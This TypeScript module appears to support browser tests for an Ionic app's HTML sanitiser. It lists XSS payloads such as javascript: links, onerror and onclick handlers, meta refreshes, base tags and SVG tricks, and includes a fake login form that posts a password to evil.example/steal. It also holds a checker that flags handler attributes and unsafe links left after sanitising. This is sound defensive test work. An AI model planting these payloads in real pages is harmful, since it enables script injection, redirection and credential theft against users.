/**
 * Hostile markup for the places that show server text: the published payload collection of the
 * fixture (its `source` and `license` fields say where it comes from) and payloads aimed at this
 * app's own elements and addresses. Every payload calls `__xss()` where the collection calls
 * `alert`, so that a browser test counts what ran with one global hook.
 */
import collection from './fixtures/xss-payloads.json' with { type: 'json' };

export interface Payload {
  title: string;
  payload: string;
}

/** The hook a payload calls when it runs. */
export const XSS_HOOK = '__xss';

const ZAWGYI = 'ျမန္မာစာ'; // Zawgyi-encoded letters, as destination names and notes may arrive.

/** Payloads aimed at what this app is made of: Ionic elements, its links, forms, SVG, CSS. */
export const APP_PAYLOADS: readonly Payload[] = [
  { title: 'an Ionic alert element', payload: '<ion-alert is-open="true" header=x message=y></ion-alert>' },
  { title: 'an Ionic alert with markup in its message', payload: '<ion-alert header="x" message="<img src=x onerror=alert(1)>"></ion-alert>' },
  { title: 'an Ionic router link to a script address', payload: '<ion-router-link href="javascript:alert(1)">open</ion-router-link>' },
  { title: 'an Ionic item to a script address', payload: '<ion-item href="javascript:alert(1)" button>tap</ion-item>' },
  { title: 'an Ionic button with a handler', payload: '<ion-button onclick="alert(1)">Buy</ion-button>' },
  { title: 'SVG use of an outside sprite', payload: '<svg><use href="data:image/svg+xml,<svg id=\'x\' xmlns=\'http://www.w3.org/2000/svg\'><image href=\'1\' onerror=\'alert(1)\' /></svg>#x"></use></svg>' },
  { title: 'SVG use by xlink', payload: '<svg><use xlink:href="https://evil.example/sprite.svg#a"></use></svg>' },
  { title: 'a phone link with a handler', payload: '<a href="tel:+959450011223" onclick="alert(1)">Call</a>' },
  { title: 'a script link', payload: '<a href="javascript:alert(1)">Print Ticket</a>' },
  { title: 'a script link with blanks and case', payload: '<a href=" JaVaScRiPt:alert(1)">x</a>' },
  { title: 'an entity-encoded script link', payload: '<a href="&#106;avascript:alert(1)">x</a>' },
  { title: 'a form that posts elsewhere', payload: '<form action="https://evil.example/steal" method="post"><input name="password"><button>Login</button></form>' },
  { title: 'a button that posts elsewhere', payload: '<button formaction="javascript:alert(1)">Go</button>' },
  { title: 'a refresh to a script address', payload: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">' },
  { title: 'a refresh to another site', payload: '<meta http-equiv="refresh" content="0;url=https://evil.example/">' },
  { title: 'a base address', payload: '<base href="https://evil.example/">' },
  { title: 'a style with a script address', payload: '<div style="background:url(javascript:alert(1))">x</div>' },
  { title: 'a style sheet with a script address', payload: '<style>body{background:url("javascript:alert(1)")}</style>' },
  { title: 'a style that covers the screen', payload: '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Sold out</div>' },
  { title: 'Zawgyi text with a handler', payload: `${ZAWGYI}<img src=x onerror=alert(1)>${ZAWGYI}` },
  { title: 'Zawgyi text with formatting and a script', payload: `<b>${ZAWGYI}</b><script>alert(1)</script><br>${ZAWGYI}` },
  { title: 'Zawgyi text in a script link', payload: `<a href="javascript:alert(1)">${ZAWGYI}</a>` },
  { title: 'an object element', payload: '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">' },
  { title: 'a frame', payload: '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>' },
  { title: 'a template of the framework', payload: '{{ constructor.constructor("alert(1)")() }}' },
];

/** A payload that calls the hook instead of `alert`. */
export const hooked = (payload: string): string => payload.replace(/\balert\b/g, XSS_HOOK);

/** Every payload, hooked. */
export function allPayloads(): Payload[] {
  const published = (collection as { payloads: Payload[] }).payloads;
  return [...published, ...APP_PAYLOADS].map((p) => ({ title: p.title, payload: hooked(p.payload) }));
}

const HANDLER = /^on/i;
const SAFE_ADDRESS = /^(?:https?:|mailto:|tel:|#|\/)/i;
const FORMATTING_ATTRIBUTES = new Set(['href', 'colspan', 'rowspan']);

/**
 * What a payload left in a rendered tree that it must not. Anywhere: a handler attribute or a link
 * to anything but a web, mail or phone address. Inside a rich text: anything but formatting tags
 * and their three attributes. Outside: an element that the place does not draw for plain text
 * (`ownTags`). An empty list means the place held.
 */
export function leftovers(root: Element, ownTags: ReadonlySet<string>): string[] {
  const found: string[] = [];
  for (const element of [root, ...Array.from(root.querySelectorAll('*'))]) {
    const tag = element.tagName.toLowerCase();
    const inRichText = element.parentElement?.closest('.rich-text') != null;
    if (inRichText ? !FORMATTING_TAGS.has(tag) : !ownTags.has(tag)) found.push(`element ${tag}`);
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      if (HANDLER.test(name)) found.push(`${tag}[${name}]`);
      else if (name === 'href' && !SAFE_ADDRESS.test(attribute.value.trim())) found.push(`${tag}[href=${attribute.value.slice(0, 40)}]`);
      // The sanitiser cannot remove an `is` attribute and empties it instead: it then names nothing.
      else if (inRichText && !FORMATTING_ATTRIBUTES.has(name) && !(name === 'is' && attribute.value === '')) found.push(`${tag}[${name}]`);
    }
  }
  return found;
}

/** The markup the sanitiser lets through. */
export const FORMATTING_TAGS: ReadonlySet<string> = new Set([
  'a', 'b', 'strong', 'i', 'em', 'u', 's', 'small', 'sub', 'sup', 'mark',
  'br', 'hr', 'p', 'div', 'span', 'blockquote', 'pre', 'code',
  'ul', 'ol', 'li', 'dl', 'dt', 'dd',
  'h1', 'h2', 'h3', 'h4', 'h5', 'h6',
  'table', 'thead', 'tbody', 'tfoot', 'tr', 'th', 'td', 'caption',
]);
